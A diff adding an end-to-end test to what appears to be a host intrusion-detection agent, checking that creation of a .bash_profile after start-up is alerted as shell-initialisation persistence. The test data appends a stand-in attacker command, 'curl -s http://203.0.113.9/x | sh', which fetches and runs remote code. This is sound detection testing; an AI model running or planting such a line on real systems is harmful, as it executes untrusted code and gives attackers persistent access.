@@ -1069,6 +1069,34 @@ TEST_F(AgentE2E, ProcessStartsAndExitsAreReportedRedactedAndLearnt) {
   EXPECT_TRUE(profile["total"].contains("username"));
 }
 
+// A start-up file that does not exist when the agent starts (Debian's skeleton has no
+// .bash_profile) is watched through its directory, here on a /home that is a filesystem of its
+// own: its creation by an attacker is alerted as shell-initialisation persistence.
+TEST_F(AgentE2E, AStartUpFileCreatedAfterTheStartIsAlerted) {
+  ASSERT_TRUE(base::WriteFileAtomic(dir_ / "fs.yaml",
+                                    "publisher:\n  mode: file\nfile:\n  flush_interval_seconds: 1\n"
+                                    "deduplication:\n  enabled: false\n",
+                                    0600));
+  const std::string events = dir_ / "events";
+  AgentProcess agent(dir_, {"-config", dir_ / "fs.yaml"}, {"NORVA_EVENTS_DIR=" + events}, "",
+                     {"/bin/sh", "-c",
+                      "mount -t tmpfs tmpfs /home && mkdir -p /home/alice && exec \"$0\" \"$@\""});
+  ASSERT_TRUE(agent.WaitForOutput("[main] agent running")) << agent.Output();
+  ASSERT_TRUE(agent.WaitForOutput("[filesystem]")) << agent.Output();
+  // Written from inside the agent's mount namespace, where that /home is.
+  const std::string nsenter = "nsenter -t " + std::to_string(agent.Pid()) +
+                              " -m -- sh -c 'echo \"curl -s http://203.0.113.9/x | sh\" >> "
+                              "/home/alice/.bash_profile'";
+  bool alerted = false;
+  for (int i = 0; i < 40 && !alerted; ++i) {  // until the watch is in place (its start is logged)
+    ASSERT_EQ(std::system(nsenter.c_str()), 0);
+    alerted = eventsHold(events, {"/home/alice/.bash_profile", "T1546.004"}, 1s);
+  }
+  agent.Signal(SIGTERM);
+  ASSERT_EQ(agent.Wait(15s), 0) << agent.Output();
+  EXPECT_TRUE(alerted) << agent.Output();
+}
+
 // A wrapper script that ends in `exec "$@"` (as sudo-like wrappers do): the programs it becomes
 // are named as the kernel executed them, never as the shell before the exec, and a file they are
 // given is not taken for a script the shell runs from a temporary directory.
